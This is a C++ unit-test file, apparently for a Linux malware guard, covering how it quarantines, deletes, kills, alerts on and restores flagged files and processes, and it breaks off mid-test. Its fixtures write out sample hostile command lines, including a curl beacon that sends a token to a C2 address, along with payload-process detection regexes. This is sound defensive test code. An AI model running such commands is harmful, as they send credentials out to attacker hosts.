// Triage of a batch: the action policy, the alert memory, journal and log lines, the alert, the
// post-quarantine dialogs and the real-time entry point.
// rookhollow:allow-signatures (this file writes the made-up indicator texts into fixtures)
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <atomic>
#include <condition_variable>
#include <new>
#include <thread>

#include "findings/reasons.h"
#include "fixture.h"
#include "helpers/helpers.h"
#include "helpers/readlog.h"
#include "support/scoped_env.h"

namespace rookhollow::guard::testing {
namespace {

using findings::Severity;
using ::testing::Contains;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::Not;
using ::testing::StartsWith;
using rookhollow::testing::FakeRunner;
namespace tf = base::timefmt;

// A finding the protector leaves alone (it needs no decision).
findings::FindingPtr Plain(Severity s, std::string title, std::string path = "/x/file.js") {
  return findings::Make(
      {.Severity = s, .Category = "test_rule", .Title = std::move(title), .Path = std::move(path)});
}

// A CRITICAL whole-file finding for a file of the project.
findings::FindingPtr Bad(const std::string& path) {
  return findings::Make({.Severity = Severity::kCritical,
                         .Category = "known_malicious_file",
                         .Title = "Known PolinRider file: " + base::filepath::Base(path),
                         .Path = path,
                         .Meta = {.Quarantine = true}});
}

class TriageTest : public GuardTest {
 protected:
  // The desktop notices about a restore (the finding's own alert is a notification too).
  std::vector<std::string> RestoreNotices() const {
    std::vector<std::string> notes;
    for (const auto& call : runner_->CallLines()) {
      if (call.starts_with("notify-send") && call.find("restore") != std::string::npos) {
        notes.push_back(call);
      }
    }
    return notes;
  }
};

TEST_F(TriageTest, ActionPolicyTable) {
  struct Case {
    std::string action;
    bool prompt;
    bool auto_clean;
    std::string want_prefix;  // of the finding's action
    bool file_stays;
    bool acted;
  };
  const Case cases[] = {
      {"quarantine", true, true, "quarantined to ", false, true},
      {"Quarantine", false, true, "quarantined to ", false, true},
      {"anything", false, true, "quarantined to ", false, true},
      {"report", true, true, "", true, false},
      {"delete", true, true, "deleted", false, true},
      {"ask", false, true, "no decision (unavailable); quarantined to ", false, true},
      {"ask", false, false, "no decision (unavailable); left in place", true, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.action + (c.prompt ? " prompt" : "") + (c.auto_clean ? " clean" : ""));
    const std::string path = Write(Project("app/bad.js"), kBadBody);
    cfg_.Action = c.action;
    cfg_.Prompt = c.prompt;
    cfg_.AutoClean = c.auto_clean;
    Guard& g = Make();
    std::atomic<int> asked{0};
    g.Ask = [&](const findings::Finding&, std::string_view, prompt::Duration) {
      ++asked;
      return prompt::Verdict("keep");
    };
    auto f = Bad(path);
    Internals(g).Handle({f}, "guard-quick");
    EXPECT_THAT(f->Action, StartsWith(c.want_prefix));
    if (c.want_prefix.empty()) {
      EXPECT_EQ(f->Action, "");
    }
    EXPECT_EQ(base::fs::Exists(path), c.file_stays);
    EXPECT_EQ(asked.load(), 0);  // "ask" with prompt off never shows a dialog
    const auto msgs = LogMessages();
    EXPECT_EQ(std::count(msgs.begin(), msgs.end(), "responded to 1 finding(s)"), c.acted ? 1 : 0);
    EXPECT_THAT(msgs, Not(Contains(HasSubstr("asking user"))));
    g_.reset();
    (void)base::fs::Remove(data_ + "/guard.log");
  }
}

// The delete policy removes only the file flagged: one saved by rename before it is taken stays,
// and the log never says a user confirmed a delete nobody was asked about.
TEST_F(TriageTest, DeletePolicyRemovesOnlyTheFlaggedFileAndSaysNobodyWasAsked) {
  cfg_.Action = "delete";
  for (const char* step : {"check", "open", "capture", ""}) {
    SCOPED_TRACE(step);
    const std::string path = Write(Project("app/bad.js"), kBadBody);
    Guard& g = Make();
    const std::string mine = std::string("the user's own file at ") + step;
    g.Prot->OnStep = [&](std::string_view s) {
      if (s != step) return;
      const std::string tmp = path + ".save";
      ASSERT_TRUE(base::fs::WriteFile(tmp, mine));
      ASSERT_EQ(::rename(tmp.c_str(), path.c_str()), 0);
    };
    auto f = Bad(path);
    Internals(g).Handle({f}, "guard-quick");
    const auto msgs = LogMessages();
    EXPECT_THAT(msgs, Not(Contains(HasSubstr("user confirmed"))));
    EXPECT_THAT(msgs, Not(Contains(HasSubstr("restorable"))));
    if (*step == '\0') {
      EXPECT_FALSE(base::fs::Exists(path));
      EXPECT_THAT(f->Action, StartsWith("deleted"));
    } else {
      EXPECT_EQ(base::fs::ReadFile(path).value_or(""), mine);
      EXPECT_THAT(f->Action, StartsWith("delete failed"));
      (void)base::fs::Remove(path);
    }
    g_.reset();
    (void)base::fs::Remove(data_ + "/guard.log");
  }
}

TEST_F(TriageTest, KillsMarkedProcessesUnderEveryPolicy) {
  host_->procs = {{.PID = 4242, .PPID = 1, .Name = "node", .Cmd = "node evil.js"}};
  for (std::string action : {"report", "quarantine"}) {
    cfg_.Action = action;
    Guard& g = Make();
    auto f = findings::Make({.Severity = Severity::kCritical,
                             .Category = "malicious_process",
                             .Title = "proc",
                             .Meta = {.PID = 4242, .Kill = true, .Cmd = "node evil.js"}});
    Internals(g).Handle({f}, "guard-quick");
    EXPECT_FALSE(f->Action.empty()) << action;
  }
  EXPECT_EQ(host_->Signals().size(), 2u);
}

// A process's command line is masked before it is shown or stored: a token and a password on
// the command line of a payload process, and of a process connected to a C2 address, reach
// neither the console, the saved report, the journal, the guard's log, the alerts log nor the
// protection history. What tells the payload stays, and the kill still checks each process
// against its line as listed.
TEST_F(TriageTest, SecretsOnProcessCommandLinesAreMaskedInEveryOutput) {
  const std::string token = "ghp_" + std::string(36, 'T');
  const std::string password = "hunter2-Sesame";
  const std::string payload =
      "node /tmp/.zqpayload/run.js --token=" + token + " --password=" + password;
  const std::string talker = "curl -s https://203.0.113.99/x --token " + token;
  auto doc = TestIOCsJson();
  doc["process_regexes"] = {"zqpayload"};
  doc["process_kill_regexes"] = {"zqpayload/run\\.js"};
  auto db = iocs::Parse(base::json::Dump(doc), "test");
  ASSERT_TRUE(db) << db.error().message;
  iocs_ = *db;
  host_->procs = {{.PID = 4242, .PPID = 1, .Name = "node", .Cmd = payload},
                  {.PID = 4243, .PPID = 1, .Name = "curl", .Cmd = talker}};
  host_->tcp = {
      {.State = "ESTABLISHED", .RemoteIP = "203.0.113.99", .RemotePort = 443, .PID = 4243}};
  cfg_.Action = "quarantine";
  cfg_.AutoKill = true;
  Guard& g = Make(false, false, true);
  Internals(g).FullPass();

  EXPECT_THAT(host_->Signals(),
              ::testing::UnorderedElementsAre(std::pair<int64_t, std::string>{4242, payload},
                                              std::pair<int64_t, std::string>{4243, talker}));
  const std::pair<std::string, std::string> outputs[] = {
      {"console", out_.str()},
      {"report", Slurp(data_ + "/reports/latest.json")},
      {"journal", Slurp(data_ + "/journal.jsonl")},
      {"guard log", LogText()},
      {"alerts log", Slurp(data_ + "/alerts.log")},
      {"protection history", Slurp(data_ + "/quarantine/index.jsonl")},
  };
  for (const auto& [name, text] : outputs) {
    EXPECT_THAT(text, Not(HasSubstr(token.substr(0, 12)))) << name;
    EXPECT_THAT(text, Not(HasSubstr(password))) << name;
  }
  // The stores keep the lines masked (JSON writes "<" as \u003c), the payload still named.
  for (const auto& [name, text] : outputs) {
    if (name == "console" || name == "guard log") continue;  // these name findings by title
    EXPECT_THAT(text, HasSubstr("node /tmp/.zqpayload/run.js --token=\\u003credacted\\u003e "
                                "--password=\\u003credacted\\u003e"))
        << name;
    EXPECT_THAT(text, HasSubstr("curl -s https://203.0.113.99/x --token \\u003credacted\\u003e"))
        << name;
  }
}

// Whatever file is in use, a process connected to an address of a host this machine needs
// (GitHub's published ranges, or one a needed host resolves to) is never killed, by the full
// pass nor the quick one; one connected to a listed address of another host is.
TEST_F(TriageTest, ProcessesConnectedToNeededHostsAreNeverKilled) {
  auto doc = TestIOCsJson();
  doc["malicious_ips"] = {"140.82.112.3", "198.51.100.80", "203.0.113.99"};
  auto db = iocs::Parse(base::json::Dump(doc), "test");
  ASSERT_TRUE(db) << db.error().message;
  iocs_ = *db;
  info_.resolver = [](std::string_view name) -> std::vector<std::string> {
    if (name == "registry.npmjs.org") return {"198.51.100.80"};
    return {};
  };
  const std::string beacon = "curl -s https://203.0.113.99/x";
  host_->procs = {{.PID = 4300, .PPID = 1, .Name = "git", .Cmd = "git fetch origin"},
                  {.PID = 4301, .PPID = 1, .Name = "npm", .Cmd = "npm install"},
                  {.PID = 4243, .PPID = 1, .Name = "curl", .Cmd = beacon}};
  host_->tcp = {
      {.State = "ESTABLISHED", .RemoteIP = "140.82.112.3", .RemotePort = 443, .PID = 4300},
      {.State = "ESTABLISHED", .RemoteIP = "198.51.100.80", .RemotePort = 443, .PID = 4301},
      {.State = "ESTABLISHED", .RemoteIP = "203.0.113.99", .RemotePort = 443, .PID = 4243}};
  cfg_.AutoKill = true;
  for (const bool full : {true, false}) {
    SCOPED_TRACE(full ? "full pass" : "quick pass");
    const size_t before = host_->Signals().size();
    Guard& g = Make();
    if (full) {
      Internals(g).FullPass();
    } else {
      Internals(g).QuickPass();
    }
    auto signals = host_->Signals();
    signals.erase(signals.begin(), signals.begin() + static_cast<std::ptrdiff_t>(before));
    EXPECT_THAT(signals, ::testing::ElementsAre(std::pair<int64_t, std::string>{4243, beacon}));
  }
}

// A response that keeps failing alike (a marked process of another user that may not be
// killed) is alerted and journalled once, then again only when its outcome changes or the quiet
// time of six hours is over; the log counts the attempts in between.
TEST_F(TriageTest, AFailedResponseIsAlertedAgainOnlyWhenItsOutcomeChangesOrLater) {
  host_->procs = {{.PID = 4242, .PPID = 1, .Name = "node", .Cmd = "node evil.js"}};
  const tf::Time t0 = tf::FromUnix(1800000000);
  SetNow(t0);
  Guard& g = Make();
  struct Step {
    const char* name;
    int64_t at;  // seconds after t0
    bool kill_works;
    size_t alerts;    // alert lines so far
    int findings;     // journalled findings so far
    const char* log;  // a line that ends so, or ""
  };
  const std::vector<Step> steps = {
      {"first failure", 0, false, 1, 1, ""},
      {"the same failure", 5, false, 1, 1, "failed (permission?) (1 more attempts failed)"},
      {"again", 10, false, 1, 1, ""},
      {"the kill works", 15, true, 2, 2, ""},
      {"failing again is a new outcome", 20, false, 3, 3, ""},
      {"repeated", 25, false, 3, 3, ""},
      {"after six hours", 20 + 21601, false, 4, 4, "(1 more attempts failed before this one)"},
  };
  auto findings_journalled = [&] {
    int n = 0;
    for (const auto& e : Events()) n += e.Kind == "finding" ? 1 : 0;
    return n;
  };
  for (const auto& s : steps) {
    SCOPED_TRACE(s.name);
    SetNow(t0 + std::chrono::seconds(s.at));
    host_->signal_ok = s.kill_works;
    auto f = findings::Make({.Severity = Severity::kCritical,
                             .Category = "malicious_process",
                             .Title = "proc",
                             .Meta = {.PID = 4242, .Kill = true, .Cmd = "node evil.js"}});
    const size_t before = LogMessages().size();
    Internals(g).Handle({f}, "guard-quick");
    EXPECT_EQ(AlertLines(), s.alerts);
    EXPECT_EQ(findings_journalled(), s.findings);
    if (*s.log) {
      const auto msgs = LogMessages();
      bool said = false;
      for (size_t i = before; i < msgs.size(); ++i) said |= msgs[i].ends_with(s.log);
      EXPECT_TRUE(said) << s.log;
    }
  }
}

TEST_F(TriageTest, AskPolicyAsksAndRecordsTheDecision) {
  cfg_.Action = "ask";
  cfg_.Prompt = true;
  cfg_.PromptTimeout = 7;
  const std::string path = Write(Project("app/bad.js"), kBadBody);
  Guard& g = Make();
  prompt::Duration timeout{};
  g.Ask = [&](const findings::Finding&, std::string_view, prompt::Duration t) {
    timeout = t;
    return prompt::Verdict("keep");
  };
  auto f = Bad(path);
  Internals(g).Handle({f}, "guard-quick");
  EXPECT_EQ(timeout, std::chrono::seconds(7));
  // Keeping leaves the file and remembers nothing: the next sweep asks again.
  EXPECT_EQ(f->Action, "left in place by user (still reported)");
  EXPECT_TRUE(base::fs::Exists(path));
  EXPECT_FALSE(g.Prot->KeptByUser(*f));
  const auto msgs = LogMessages();
  EXPECT_THAT(msgs, Contains("asking user about " + path + " (" + g.Prot->ActionWord(*f) + ")"));
  EXPECT_THAT(msgs, Contains("user decision for " + path + ": keep"));
  auto ev = Events();
  auto it = std::find_if(ev.begin(), ev.end(), [](auto& e) { return e.Kind == "decision"; });
  ASSERT_NE(it, ev.end());
  EXPECT_EQ(it->Ctx, "guard");
  EXPECT_EQ(it->Sev, "CRITICAL");
  EXPECT_EQ(it->Action, "keep");
  EXPECT_EQ(it->Key, f->Key());
  EXPECT_EQ(it->Note, "asked before acting: " + g.Prot->ActionWord(*f));
}

TEST_F(TriageTest, AlertMemoryOfSixHoursSurvivesRestart) {
  cfg_.Action = "report";
  const tf::Time t0 = tf::FromUnix(1800000000);
  SetNow(t0);
  Internals(Make()).Handle({Plain(Severity::kCritical, "c")}, "guard-quick");
  EXPECT_EQ(AlertLines(), 1u);

  struct Step {
    int64_t later;
    size_t alerts;
  };
  // Each guard is new: the memory comes from seen.json.
  for (const auto& s : {Step{3600, 1}, Step{21600, 1}, Step{21601, 2}, Step{21602, 2}}) {
    SetNow(t0 + std::chrono::seconds(s.later));
    Internals(Make()).Handle({Plain(Severity::kCritical, "c")}, "guard-quick");
    EXPECT_EQ(AlertLines(), s.alerts) << s.later;
  }
}

TEST_F(TriageTest, ActedFindingsAlertEveryTimeKeptNever) {
  Guard& g = Make();
  const std::string path = Project("app/bad.js");
  for (int n = 0; n < 2; ++n) {
    Write(path, kBadBody);  // the malware comes back
    Internals(g).Handle({Bad(path)}, "guard-quick");
  }
  EXPECT_EQ(AlertLines(), 2u);

  // Kept by the user: never alerted, its memory refreshed.
  Write(path, kBadBody);
  EXPECT_TRUE(g.Prot->Remember(path, "t", "keep").has_value());
  SetNow(tf::FromUnix(1900000000));
  auto f = Bad(path);
  Internals(g).Handle({f}, "guard-quick");
  EXPECT_EQ(f->Action, "kept (user decision, unchanged file)");
  EXPECT_EQ(AlertLines(), 2u);
  EXPECT_EQ(Internals(g).Seen().at(f->Key()), 1900000000.0);
}

TEST_F(TriageTest, AnAllowTakenElsewhereHoldsForTheRunningGuard) {
  Guard& g = Make();
  const std::string path = Write(Project("app/bad.js"), kBadBody);
  Internals(g).Handle({Plain(Severity::kInfo, "warm up")},
                      "guard-quick");  // decisions already read
  // Another process (history --allow) decides while this guard runs.
  auto other = protect::New(info_, iocs_, data_, nullptr, false);
  ASSERT_TRUE(other->Remember(path, "allowed by user", "keep").has_value());
  auto f = Bad(path);
  Internals(g).Handle({f}, "realtime");
  EXPECT_EQ(f->Action, "kept (user decision, unchanged file)");
  EXPECT_EQ(Slurp(path), kBadBody);
  // Changed content ends the decision.
  Write(path, std::string(kBadBody) + " ");
  auto g2 = Bad(path);
  Internals(g).Handle({g2}, "realtime");
  EXPECT_THAT(g2->Action, Not(StartsWith("kept")));
}

TEST_F(TriageTest, AlertOnlyWhenSomethingSeriousIsNew) {
  Guard& g = Make();
  Internals(g).Handle({Plain(Severity::kWarning, "w1"), Plain(Severity::kInfo, "i1")},
                      "guard-quick");
  EXPECT_EQ(AlertLines(), 0u);
  Internals(g).Handle(
      {Plain(Severity::kHigh, "h"), Plain(Severity::kWarning, "w2"), Plain(Severity::kInfo, "i2")},
      "guard-quick");
  const auto lines = Lines(Slurp(data_ + "/alerts.log"));
  ASSERT_EQ(lines.size(), 2u);  // the INFO finding is never part of an alert
  EXPECT_THAT(lines[0], HasSubstr(R"("title":"h")"));
  EXPECT_THAT(lines[1], HasSubstr(R"("title":"w2")"));
  EXPECT_THAT(lines[0], HasSubstr(R"("context":"guard-quick")"));

  // Every finding is logged; the journal keeps those at its minimum severity and above.
  const auto msgs = LogMessages();
  EXPECT_THAT(msgs, Contains(StartsWith("[WARNING] w1 /x/file.js | why: ")));
  EXPECT_THAT(msgs, Contains(StartsWith("[INFO] i2 /x/file.js | why: ")));
  std::vector<std::string> journalled;
  for (auto& e : Events()) {
    if (e.Kind == "finding") journalled.push_back(e.Title);
  }
  EXPECT_THAT(journalled, ElementsAre("w1", "h", "w2"));
}

TEST_F(TriageTest, LogLineShowsTheResponse) {
  Guard& g = Make();
  const std::string path = Write(Project("app/bad.js"), kBadBody);
  auto f = Bad(path);
  Internals(g).Handle({f}, "guard-full");
  EXPECT_THAT(LogMessages(), Contains("[CRITICAL] " + f->Title + " " + path + " -> " + f->Action +
                                      " | why: " + findings::WhyAction(*f)));
}

TEST_F(TriageTest, SeenEntriesExpireAfterSevenDays) {
  const int64_t now = 1800000000;
  Write(data_ + "/guard/seen.json",
        fmt::format(R"({{"keep|a|b": {}, "drop|a|b": {}}})", now - 604800, now - 604801));
  SetNow(tf::FromUnix(now));
  Guard& g = Make();
  Internals(g).Handle({Plain(Severity::kWarning, "w")}, "guard-quick");
  auto seen = Internals(g).Seen();
  EXPECT_TRUE(seen.contains("keep|a|b"));
  EXPECT_FALSE(seen.contains("drop|a|b"));
  EXPECT_EQ(Slurp(data_ + "/guard/seen.json"),
            fmt::format(R"({{"keep|a|b":{},"test_rule|w|/x/file.js":{}}})", now - 604800, now));
}

TEST_F(TriageTest, EmptyBatchDoesNothing) {
  Guard& g = Make();
  Internals(g).Handle({}, "realtime");
  EXPECT_EQ(LogText(), "");
  EXPECT_FALSE(base::fs::Exists(data_ + "/guard/seen.json"));
}

// --- post-quarantine dialogs ---

TEST_F(TriageTest, RestoreAndAllowThenRemove) {
  cfg_.Prompt = true;
  Guard& g = Make();
  std::vector<std::string> answers = {"allow", "delete"};
  std::atomic<size_t> asked{0};
  g.AskQuarantined = [&](const findings::Finding&, prompt::Duration) {
    return prompt::Verdict(answers[asked++]);
  };
  Internals(g).startDialogWorker();
  const std::string a = Write(Project("app/a.js"), kBadBody);
  const std::string b = Write(Project("app/b.js"), kBadBody);
  Internals(g).Handle({Bad(a), Bad(b)}, "guard-quick");
  Internals(g).finish_dialogs();
  EXPECT_EQ(asked.load(), 2u);

  EXPECT_TRUE(base::fs::Exists(a));  // restored and allowed
  EXPECT_FALSE(base::fs::Exists(b));
  const auto msgs = LogMessages();
  EXPECT_THAT(msgs, Contains("post-quarantine decision for " + a + ": allow"));
  EXPECT_THAT(msgs, Contains("restored and allowed " + a));
  EXPECT_THAT(msgs, Contains("removed 1 quarantined cop(ies) of " + b));
  auto dec = EventsTitled(Bad(a)->Title);
  ASSERT_FALSE(dec.empty());

  // A later scan of the unchanged file reports it as kept.
  auto again = Bad(a);
  Internals(g).Handle({again}, "guard-quick");
  EXPECT_EQ(again->Action, "kept (user decision, unchanged file)");
}

// "Restore & allow" with nothing changed since the response puts back what it took, whatever it
// did: a whole file quarantined, a payload stripped, hidden entries taken out of an ignore file.
// What the response left at the path is its own, not a save, so nothing is moved aside.
TEST_F(TriageTest, RestoreAndAllowPutsBackWhatEachResponseTook) {
  const std::string good = "module.exports = {a: 1};\n";
  const std::string ignore = "node_modules\n/temp_auto_push.bat\ndist\n";
  struct Case {
    const char* name;
    std::string file;
    std::string content;
    findings::Meta meta;
  };
  const Case cases[] = {
      {"whole file", "app/bad.js", std::string(kBadBody), {.Quarantine = true}},
      {"payload strip",
       "app/next.config.js",
       good + "var a = '" + std::string(kSig) + "';\n",
       {.Cleanable = true}},
      {"line removal",
       "app/.gitignore",
       ignore,
       {.Cleanable = true, .StripLines = {"temp_auto_push.bat"}}},
  };
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    cfg_.Prompt = true;
    Guard& g = Make();
    const std::string path = Write(Project("r" + std::to_string(n++) + "/" + c.file), c.content);
    auto f = findings::Make({.Severity = Severity::kCritical,
                             .Category = "test_rule",
                             .Title = "Bad " + c.file,
                             .Path = path,
                             .Meta = c.meta});
    struct stat st {};
    ASSERT_EQ(::lstat(path.c_str(), &st), 0);
    f->Meta.Read = helpers::IdentityOf(st);
    f->Meta.Read.SHA256 = helpers::SHA256Whole(path);
    std::string left;  // what the response left at the path
    g.AskQuarantined = [&](const findings::Finding&, prompt::Duration) {
      left = base::fs::Exists(path) ? Slurp(path) : "(nothing)";
      return prompt::Verdict("allow");
    };
    Internals(g).startDialogWorker();
    Internals(g).Handle({f}, "guard-quick");
    Internals(g).finish_dialogs();
    EXPECT_NE(left, c.content) << f->Action;  // the response acted
    EXPECT_EQ(base::fs::ReadFile(path).value_or("(nothing)"), c.content);
    EXPECT_TRUE(g.Prot->Allowed().contains(path));
    EXPECT_THAT(LogMessages(), Contains("restored and allowed " + path));
    for (const auto& e : g.Prot->Entries()) EXPECT_NE(e.Title, protect::kAsideTitle) << e.Copy;
  }
}

// The question after a quarantine, as the dialog tool answers it: only the press of "Restore &
// allow" puts the file back and allows it; the default button (Enter), Esc, a closed window, a
// time-out and no display leave the copy in the quarantine with nothing decided.
TEST_F(TriageTest, OnlyThePressOfRestoreAndAllowRestores) {
  struct Case {
    const char* name;
    base::exec::Output reply;
    bool display;
    const char* verdict;
    bool restored;  // back at its path and allowed
    bool copy_kept;
  };
  const Case cases[] = {
      {"Enter presses the default button", FakeRunner::Exit(1), true, "keep", false, true},
      {"Esc or a closed window", FakeRunner::Exit(1, "", "Gtk-Message: closed"), true, "keep",
       false, true},
      {"time-out", FakeRunner::Exit(5), true, "timeout", false, true},
      {"no display", FakeRunner::Exit(1), false, "unavailable", false, true},
      {"Restore & allow pressed", FakeRunner::Exit(1, "Restore & allow\n"), true, "allow", true,
       true},
      {"Remove pressed", FakeRunner::Ok(), true, "delete", false, false},
  };
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    rookhollow::testing::ScopedEnv display("DISPLAY", c.display ? ":0" : nullptr);
    rookhollow::testing::ScopedEnv wayland("WAYLAND_DISPLAY", nullptr);
    runner_->Clear();
    runner_->On("zenity", {}, c.reply);
    cfg_.Prompt = true;
    Guard& g = Make();
    Internals(g).startDialogWorker();
    const std::string a = Write(Project("q" + std::to_string(n++) + "/a.js"), kBadBody);
    Internals(g).Handle({Bad(a)}, "guard-quick");
    Internals(g).finish_dialogs();

    EXPECT_THAT(LogMessages(),
                Contains("post-quarantine decision for " + a + ": " + std::string(c.verdict)));
    EXPECT_EQ(base::fs::Exists(a), c.restored);
    EXPECT_EQ(g.Prot->Allowed().contains(a), c.restored);
    int copies = 0;
    for (const auto& e : g.Prot->Entries()) {
      if (e.Original == a && e.Type == "quarantine" && base::fs::Exists(e.Copy)) ++copies;
    }
    EXPECT_EQ(copies > 0, c.copy_kept);
    if (c.display) {
      bool extra = false;
      for (const auto& call : runner_->Calls()) {
        if (call.name != "zenity") continue;
        extra = std::find(call.args.begin(), call.args.end(),
                          "--extra-button=Restore & allow") != call.args.end();
        EXPECT_THAT(call.args, Contains("--cancel-label=Keep in quarantine"));
        EXPECT_THAT(call.args, Contains("--ok-label=Remove"));
      }
      EXPECT_TRUE(extra);
    }
  }
}

// An allow answered in the dialog names the content the scan read: a file replaced while the
// question is on screen is not allowed, and the new content is flagged again.
TEST_F(TriageTest, AnAllowInTheDialogNamesWhatWasScanned) {
  struct Case {
    const char* name;
    bool replace;
  };
  const Case cases[] = {{"unchanged: allowed", false}, {"replaced at the question", true}};
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    cfg_.Action = "ask";
    cfg_.Prompt = true;
    Guard& g = Make();
    const std::string a = Write(Project("d" + std::to_string(n++) + "/a.js"), kBadBody);
    auto f = Bad(a);
    struct stat st {};
    ASSERT_EQ(::lstat(a.c_str(), &st), 0);
    f->Meta.Read = helpers::IdentityOf(st);
    f->Meta.Read.SHA256 = helpers::SHA256Whole(a);
    const std::string other = "another loader, swapped in\n";
    g.Ask = [&](const findings::Finding&, std::string_view, prompt::Duration) {
      if (c.replace) {
        const std::string tmp = a + ".tmp";
        EXPECT_TRUE(base::fs::WriteFile(tmp, other));
        EXPECT_EQ(::rename(tmp.c_str(), a.c_str()), 0);
      }
      return prompt::Verdict("allow");
    };
    Internals(g).Handle({f}, "guard-quick");
    if (c.replace) {
      EXPECT_EQ(f->Action, "not allowed: " + a +
                               " changed since it was scanned; nothing was allowed");
      EXPECT_FALSE(g.Prot->Allowed().contains(a));
    } else {
      EXPECT_EQ(f->Action, "kept by user (allowed)");
    }
    // The next look at what stands there now.
    EXPECT_EQ(g.Prot->KeptByUser(*Bad(a)), !c.replace);
  }
}

// "Restore & allow" that cannot put the file back says so in the log, the journal and a
// notification, and allows nothing: the copy stays in the quarantine.
TEST_F(TriageTest, ARefusedRestoreAfterRestoreAndAllowIsReportedAndAllowsNothing) {
  struct Case {
    const char* name;
    std::function<void(const std::string& path)> refuse;
    std::string why;
  };
  const Case cases[] = {
      {"its folder is a link now",
       [](const std::string& path) {
         const std::string dir = base::filepath::Dir(path);
         ASSERT_TRUE(base::fs::Rename(dir, dir + ".moved"));
         ASSERT_EQ(::symlink((dir + ".moved").c_str(), dir.c_str()), 0);
       },
       ""},
      {"its copy is gone",
       [this](const std::string&) {
         ASSERT_TRUE(base::fs::RemoveAll(base::filepath::Join({data_, "quarantine"})));
         ASSERT_TRUE(base::fs::MkdirAll(base::filepath::Join({data_, "quarantine"})));
       },
       "no quarantined copy of it was found"},
  };
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    cfg_.Prompt = true;
    cfg_.NotifyDesktop = true;
    Guard& g = Make();
    const std::string a = Write(Project("app" + std::to_string(n++) + "/a.js"), kBadBody);
    g.AskQuarantined = [&](const findings::Finding& f, prompt::Duration) {
      c.refuse(f.Path);
      return prompt::Verdict("allow");
    };
    Internals(g).startDialogWorker();
    auto f = Bad(a);
    Internals(g).Handle({f}, "guard-quick");
    Internals(g).finish_dialogs();

    EXPECT_FALSE(base::fs::Exists(a));
    EXPECT_TRUE(g.Prot->Decisions().empty());
    EXPECT_FALSE(base::fs::Exists(base::filepath::Join({data_, "decisions.json"})));
    const auto msgs = LogMessages();
    EXPECT_THAT(msgs, Not(Contains("restored and allowed " + a)));
    std::string logged;
    for (const auto& m : msgs) {
      if (m.starts_with("could not restore " + a + ": ")) logged = m;
    }
    EXPECT_THAT(logged, ::testing::EndsWith("; it stays in quarantine, not allowed"));
    if (!c.why.empty()) {
      EXPECT_EQ(logged,
                "could not restore " + a + ": " + c.why + "; it stays in quarantine, not allowed");
    }
    std::vector<journal::Event> errors;
    for (const auto& e : EventsTitled(f->Title)) {
      if (e.Kind == "error" && e.Path == a) errors.push_back(e);
    }
    ASSERT_EQ(errors.size(), 1u);
    EXPECT_EQ(errors[0].Action, "restore");
    EXPECT_EQ(errors[0].OK, std::optional<bool>(false));
    EXPECT_EQ(errors[0].Path, a);
    EXPECT_FALSE(errors[0].Note.empty());
    EXPECT_THAT(logged, HasSubstr(errors[0].Note));
    const std::vector<std::string> notes = RestoreNotices();
    ASSERT_EQ(notes.size(), 1u);
    EXPECT_THAT(notes[0], HasSubstr("Rookhollow: could not restore a.js"));
    EXPECT_THAT(notes[0], HasSubstr(a + " stays in quarantine and is not allowed: "));
    runner_->Clear();
  }
}

// "Restore & allow" after a strip puts the copy back only over what the strip left there: a save
// made during the question stays as it is, nothing is restored or allowed, and the log and the
// notice name the command that restores all the same; a save that arrives while the copy is put
// back is moved aside, and the log and the notice say where. A save that a restore stopped during
// the question had taken out of the way (it put the copy back and left the save beside the path)
// is kept in the quarantine by the guard's restore, and the log and the notice say where too.
TEST_F(TriageTest, RestoreAndAllowNeverReplacesASaveSilently) {
  enum class When { kDuringQuestion, kWhilePutBack, kTakenByAStoppedRestore };
  struct Case {
    const char* name;
    When when;
  };
  const Case cases[] = {
      {"saved during the question", When::kDuringQuestion},
      {"saved while the copy is put back", When::kWhilePutBack},
      {"saved, then taken aside by a restore that stopped", When::kTakenByAStoppedRestore}};
  const std::string good = "module.exports = {a: 1};\n";
  const std::string infected = good + "var a = '" + std::string(kSig) + "';\n";
  const std::string work = "module.exports = {a: 2, mine: true};\n";
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    cfg_.Prompt = true;
    cfg_.NotifyDesktop = true;
    Guard& g = Make();
    const std::string a = Write(Project("s" + std::to_string(n++) + "/next.config.js"), infected);
    auto f = findings::Make({.Severity = Severity::kCritical,
                             .Category = "config_injection",
                             .Title = "Payload appended to next.config.js",
                             .Path = a,
                             .Meta = {.Cleanable = true}});
    struct stat st {};
    ASSERT_EQ(::lstat(a.c_str(), &st), 0);
    f->Meta.Read = helpers::IdentityOf(st);
    f->Meta.Read.SHA256 = helpers::SHA256Whole(a);
    auto save = [&] {
      const std::string tmp = a + ".save";
      ASSERT_TRUE(base::fs::WriteFile(tmp, work));
      ASSERT_EQ(::rename(tmp.c_str(), a.c_str()), 0);
    };
    // What `history --restore` killed after it put the copy back, before it recorded anything,
    // leaves: the save in its private folder beside the path, the copy's content at the path.
    auto stopped_restore = [&] {
      const std::string priv =
          base::filepath::Join({base::filepath::Dir(a), ".rhc.0123456789ab.tmp"});
      ASSERT_EQ(::mkdir(priv.c_str(), 0700), 0);
      ASSERT_EQ(::rename(a.c_str(), base::filepath::Join({priv, "next.config.js"}).c_str()), 0);
      ASSERT_TRUE(base::fs::WriteFile(a, infected));
    };
    g.AskQuarantined = [&](const findings::Finding&, prompt::Duration) {
      if (c.when == When::kWhilePutBack) {
        g.Prot->OnStep = [&](std::string_view step) {
          if (step != "settle") return;
          g.Prot->OnStep = nullptr;
          save();
        };
      } else {
        EXPECT_EQ(Slurp(a), good);  // what the strip left
        save();
        if (c.when == When::kTakenByAStoppedRestore) stopped_restore();
      }
      return prompt::Verdict("allow");
    };
    Internals(g).startDialogWorker();
    Internals(g).Handle({f}, "guard-quick");
    Internals(g).finish_dialogs();
    g.Prot->OnStep = nullptr;

    const auto msgs = LogMessages();
    const std::vector<std::string> notes = RestoreNotices();
    EXPECT_EQ(notes.size(), 1u);
    const std::string note = notes.empty() ? std::string() : notes.back();
    std::vector<protect::Entry> asides;
    for (const auto& e : g.Prot->Entries()) {
      if (e.Title == protect::kAsideTitle && e.Original == a) asides.push_back(e);
    }
